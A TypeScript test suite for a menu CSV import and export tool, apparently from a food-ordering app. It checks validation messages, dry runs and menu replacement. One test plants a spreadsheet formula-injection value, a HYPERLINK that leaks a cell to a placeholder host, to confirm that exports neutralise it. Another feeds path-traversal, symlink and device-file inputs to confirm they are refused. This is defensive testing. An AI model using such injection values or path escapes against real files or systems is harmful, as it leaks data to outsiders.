import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, test } from 'node:test';

import { parse } from 'csv-parse/sync';
import sharp from 'sharp';

import { PICTURE_RULES } from '@pantrova/contract/words';
import { dataOf, forEachDatabase, kitchenCommand, type Kitchen } from './helpers';

type Menu = { categories: { name: string; food_items: { name: string; price: string }[] }[] };

const HEADER = 'category,name,description,price,type,sold out,picture';

/** One answer for every file refused, so the import tells nothing of files it may not read. */
const refusedPicture = (cell: string) =>
  `there is no picture file "${cell}" of at most 5 MB in the menu file's folder.`;

/**
 * Maps each dish name to its category and price in one string, such as "Starters 249.00", so a
 * single deepEqual notices a dish that moved, changed price, appeared or went. Sold-out dishes are
 * absent from this menu, which is how the cases below detect them. Two dishes of the same name
 * would collapse into the later one.
 */
async function customerDishes(kitchen: Kitchen): Promise<Map<string, string>> {
  const menu = dataOf<Menu>(await kitchen.request('GET', '/api/v1/user/menu'));
  return new Map(
    menu.categories.flatMap((category) =>
      category.food_items.map((dish) => [dish.name, `${category.name} ${dish.price}`] as const),
    ),
  );
}

forEachDatabase('the menu file', (kitchen) => {
  let folder = '';
  const file = (name: string, text: string) => {
    const where = path.join(folder, name);
    fs.writeFileSync(where, text);
    return where;
  };
  const version = () => kitchen().services.menu.version();

  before(async () => {
    folder = fs.mkdtempSync(path.join(os.tmpdir(), 'pantrova-menu-file-'));
    fs.writeFileSync(
      path.join(folder, 'thali.jpg'),
      await sharp({ create: { width: 640, height: 480, channels: 3, background: '#f4a300' } })
        .jpeg()
        .toBuffer(),
    );
    fs.writeFileSync(path.join(folder, 'notes.jpg'), 'these are my notes, not a photo');
  });
  after(() => fs.rmSync(folder, { recursive: true, force: true }));

  test('an exported menu imports back as it was, and a dry run writes nothing', async () => {
    const exported = path.join(folder, 'exported.csv');
    const out = await kitchenCommand(kitchen(), 'menu', 'export', exported);
    assert.equal(out.code, 0, out.err);
    const lines = fs.readFileSync(exported, 'utf8').trim().split('\n');
    assert.equal(lines[0], HEADER);
    assert.ok(
      lines.includes(
        'Starters,Paneer Tikka,"Cottage cheese cubes marinated in spiced yoghurt, charred in the tandoor.",249.00,veg,no,foods/paneer-tikka.png',
      ),
    );
    assert.match(out.out, new RegExp(`Wrote ${lines.length - 1} dishes to`));

    const before = await version();
    const dry = await kitchenCommand(kitchen(), 'menu', 'import', exported, '--dry-run');
    assert.equal(dry.code, 0, dry.err);
    assert.match(dry.out, /nothing was written/);
    assert.match(
      dry.out,
      new RegExp(`0 dishes added, 0 dishes changed, ${lines.length - 1} dishes as they were`),
    );
    const again = await kitchenCommand(kitchen(), 'menu', 'import', exported);
    assert.equal(again.code, 0, again.err);
    assert.match(again.out, /0 dishes added, 0 dishes changed/);
    assert.equal(await version(), before);
  });

  test('an exported cell never starts a spreadsheet formula, and imports back as it was', async () => {
    const editor = kitchen().services.menuEditor;
    const category = await editor.addCategory({ name: '@Home Specials', image: null });
    const risky = [
      '=HYPERLINK("http://example.test/?leak="&A1,"Open")',
      '+91 Biryani',
      '-Spicy- Wings',
      "'=Quoted Thali",
    ];
    for (const name of risky) {
      await editor.addDish({
        category_id: category.id,
        name,
        description: '=1+2, said the cook',
        price: 9900,
        type: 'veg',
        image: null,
      });
    }
    const exported = path.join(folder, 'formulas.csv');
    assert.equal((await kitchenCommand(kitchen(), 'menu', 'export', exported)).code, 0);
    const cells = (parse(fs.readFileSync(exported, 'utf8')) as string[][]).flat();
    const formulas = cells.filter((cell) => /^[=+\-@\t\r]/.test(cell));
    assert.deepEqual(formulas, [], 'cells a spreadsheet would run');

    const again = await kitchenCommand(kitchen(), 'menu', 'import', exported, '--dry-run');
    assert.equal(again.code, 0, again.err);
    assert.match(again.out, /0 dishes added, 0 dishes changed/);
    const dishes =
      (await editor.menu()).categories.find((found) => found.id === category.id)?.dishes ?? [];
    assert.deepEqual(
      dishes.map((dish) => dish.name),
      risky,
    );
    // The cases after this one know the menu without them.
    for (const dish of dishes) await editor.removeDish(dish.id);
    await editor.removeCategory(category.id);
  });

  test('a file with one bad row imports nothing and says which line and why', async () => {
    const before = await version();
    const dishes = await customerDishes(kitchen());
    const bad = file(
      'one-bad-row.csv',
      [
        HEADER,
        'Thalis,Rajasthani Thali,Dal baati and churma,349,veg,no,thali.jpg',
        'Starters,Paneer Tikka,,199,veg,no,',
        'Thalis,Bengali Thali,Fish curry and rice,-399,non-veg,no,',
      ].join('\n'),
    );
    const out = await kitchenCommand(kitchen(), 'menu', 'import', bad);
    assert.equal(out.code, 1);
    assert.equal(
      out.err,
      [
        'Nothing was imported. Put these right and import the file again:',
        '  line 4: The price may not be negative.',
      ].join('\n'),
    );
    assert.equal(await version(), before, 'the menu did not move');
    assert.deepEqual(await customerDishes(kitchen()), dishes);
  });

  test('every bad row is reported, each with its line and reason', async () => {
    const bad = file(
      'many-bad-rows.csv',
      [
        HEADER,
        ',Nameless Category,,100,veg,no,',
        'Thalis,"Multi-line',
        'Thali",,12.345,veg,no,',
        'Thalis,Vegan Thali,,100,vegan,maybe,',
        'Thalis,Photo Thali,,100,veg,no,notes.jpg',
        'Thalis,Lost Thali,,100,veg,no,missing.png',
        'Thalis,Rajasthani Thali,,349,veg,no,',
        'Starters,rajasthani thali,,349,veg,no,',
      ].join('\n'),
    );
    const out = await kitchenCommand(kitchen(), 'menu', 'import', bad, '--dry-run');
    assert.equal(out.code, 1);
    assert.deepEqual(out.err.split('\n').slice(1), [
      '  line 2: The category field is required.',
      '  line 4: The name contains characters that are not allowed.',
      '  line 4: The price must be an amount in rupees with at most two decimals, like 249.50.',
      '  line 5: The type must be "veg" or "non-veg".',
      '  line 5: The sold out column must be "yes" or "no".',
      '  line 6: notes.jpg: The file is not a JPEG, PNG or WebP picture.',
      `  line 7: ${refusedPicture('missing.png')}`,
      '  line 9: rajasthani thali is on line 8 already; list each dish once.',
    ]);

    const shape = file('bad-header.csv', 'category,name,prise,type\nThalis,Thali,100,veg\n');
    const refused = await kitchenCommand(kitchen(), 'menu', 'import', shape);
    assert.equal(refused.code, 1);
    assert.match(refused.err, /line 1: unknown column "prise"/);
    assert.match(refused.err, /line 1: the "price" column is missing/);

    const twice = file(
      'two-prices.csv',
      'category,name,price,type,Price,price\nThalis,Thali,100,veg,99999,1\n',
    );
    const doubled = await kitchenCommand(kitchen(), 'menu', 'import', twice, '--dry-run');
    assert.equal(doubled.code, 1);
    assert.deepEqual(doubled.err.split('\n').slice(1), [
      '  line 1: the "price" column is there more than once; keep one of them.',
    ]);
  });

  test('an import adds and changes dishes in one go, with pictures from beside the file', async () => {
    const good = file(
      'good.csv',
      [
        'Name,Category,Price,Type,Sold Out,Picture,Description',
        'Rajasthani Thali,Thalis,349,Veg,no,thali.jpg,"Dal, baati and churma"',
        'Paneer Tikka,Starters,199.50,veg,no,foods/paneer-tikka.png,Charred.',
        'Chicken 65,Starters,279,non-veg,yes,,',
      ].join('\n'),
    );
    const out = await kitchenCommand(kitchen(), 'menu', 'import', good);
    assert.equal(out.code, 0, out.err);
    assert.match(out.out, /1 dish added, 2 dishes changed/);
    assert.match(out.out, /new categories: Thalis/);
    assert.match(out.out, /1 new picture/);

    const dishes = await customerDishes(kitchen());
    assert.equal(dishes.get('Rajasthani Thali'), 'Thalis 349.00');
    assert.equal(dishes.get('Paneer Tikka'), 'Starters 199.50');
    assert.equal(dishes.has('Chicken 65'), false, 'sold out in the file');
    const menu = await kitchen().services.menuEditor.menu();
    const thali = menu.categories
      .flatMap((c) => c.dishes)
      .find((d) => d.name === 'Rajasthani Thali');
    assert.match(thali?.image ?? '', /^pictures\/[0-9a-f]{32}$/);
  });

  test('a picture cell names only a regular file inside the menu file’s own folder', async () => {
    const outside = fs.mkdtempSync(path.join(os.tmpdir(), 'pantrova-outside-'));
    try {
      // A real picture just outside, reached by a path and by a link from inside.
      fs.copyFileSync(path.join(folder, 'thali.jpg'), path.join(outside, 'secret.jpg'));
      fs.symlinkSync(path.join(outside, 'secret.jpg'), path.join(folder, 'link-out.jpg'));
      fs.mkdirSync(path.join(folder, 'album.jpg'), { recursive: true });
      // One byte over the limit, made without writing its bytes.
      const big = fs.openSync(path.join(folder, 'huge.jpg'), 'w');
      fs.ftruncateSync(big, PICTURE_RULES.MAX_BYTES + 1);
      fs.closeSync(big);
      const cells = [
        path.join(outside, 'secret.jpg'),
        `../${path.basename(outside)}/secret.jpg`,
        'link-out.jpg',
        'album.jpg',
        'huge.jpg',
        'missing.png',
      ];
      const bad = file(
        'outside.csv',
        [HEADER, ...cells.map((cell, index) => `Pics,Pic ${index},,10,veg,no,${cell}`)].join('\n'),
      );
      const out = await kitchenCommand(kitchen(), 'menu', 'import', bad, '--dry-run');
      assert.equal(out.code, 1, out.out);
      assert.deepEqual(
        out.err.split('\n').slice(1),
        cells.map((cell, index) => `  line ${index + 2}: ${refusedPicture(cell)}`),
      );
    } finally {
      fs.rmSync(outside, { recursive: true, force: true });
    }
  });

  test(
    'a device or a pipe in a picture cell is refused without being read',
    { skip: process.platform === 'win32' && 'no FIFOs', timeout: 20_000 },
    async () => {
      // Opened and read, /dev/zero never ends and a FIFO with no writer never answers.
      execFileSync('mkfifo', [path.join(folder, 'pipe.jpg')]);
      fs.symlinkSync('/dev/zero', path.join(folder, 'zero.jpg'));
      const cells = ['/dev/zero', 'pipe.jpg', 'zero.jpg'];
      const bad = file(
        'devices.csv',
        [HEADER, ...cells.map((cell, index) => `Pics,Dev ${index},,10,veg,no,${cell}`)].join('\n'),
      );
      const out = await kitchenCommand(kitchen(), 'menu', 'import', bad, '--dry-run');
      assert.equal(out.code, 1, out.out);
      assert.deepEqual(
        out.err.split('\n').slice(1),
        cells.map((cell, index) => `  line ${index + 2}: ${refusedPicture(cell)}`),
      );
    },
  );

  test('single changes from the terminal: a price, sold out and back', async () => {
    const price = await kitchenCommand(kitchen(), 'dish', 'price', 'paneer tikka', '259.50');
    assert.equal(price.code, 0, price.err);
    assert.match(price.out, /Paneer Tikka \(#1\): ₹259\.50, on the menu\./);
    const soldOut = await kitchenCommand(kitchen(), 'dish', 'soldout', '1');
    assert.match(soldOut.out, /sold out\.$/);
    assert.equal((await customerDishes(kitchen())).has('Paneer Tikka'), false);
    await kitchenCommand(kitchen(), 'dish', 'soldout', '1', 'off');
    assert.equal((await customerDishes(kitchen())).get('Paneer Tikka'), 'Starters 259.50');

    const cases: [args: string[], code: number, message: RegExp][] = [
      [['dish', 'price', '1', '12.345'], 2, /at most two decimals/],
      [['dish', 'price', 'No Such Dish', '100'], 1, /No dish is called "No Such Dish"/],
      [['dish', 'soldout', '1', 'maybe'], 2, /takes on or off/],
      [['menu', 'import'], 2, /Give the menu file/],
      [['menu', 'export', 'x.csv', '--dry-run'], 2, /go with menu import only/],
      [['menu', 'import', path.join(folder, 'nowhere.csv')], 2, /Cannot read/],
    ];
    for (const [args, code, message] of cases) {
      const result = await kitchenCommand(kitchen(), ...args);
      assert.equal(result.code, code, args.join(' '));
      assert.match(result.err, message, args.join(' '));
    }
  });

  test('--replace leaves only the file’s menu; orders placed before keep their lines', async () => {
    const customer = await kitchen().account('user');
    // Veg Spring Rolls: an earlier case sold out Chicken 65.
    const orderId = await kitchen().order(customer, 3);
    const only = file(
      'replace.csv',
      [
        HEADER,
        'Thalis,Rajasthani Thali,,349,veg,no,thali.jpg',
        'Thalis,Gujarati Thali,,299,veg,no,',
      ].join('\n'),
    );
    const out = await kitchenCommand(kitchen(), 'menu', 'import', only, '--replace');
    assert.equal(out.code, 0, out.err);
    assert.match(out.out, /removed/);
    assert.deepEqual([...(await customerDishes(kitchen())).keys()].sort(), [
      'Gujarati Thali',
      'Rajasthani Thali',
    ]);
    const kitchenMenu = await kitchen().services.menuEditor.menu();
    assert.deepEqual(
      kitchenMenu.categories.map((category) => category.name),
      ['Thalis'],
    );
    const orders = dataOf<{ id: number; items: { food_name: string }[] }[]>(
      await kitchen().request('GET', '/api/v1/user/orders', { token: customer.token }),
    );
    assert.deepEqual(
      orders.find((order) => order.id === orderId)?.items.map((item) => item.food_name),
      ['Veg Spring Rolls'],
    );
  });
});
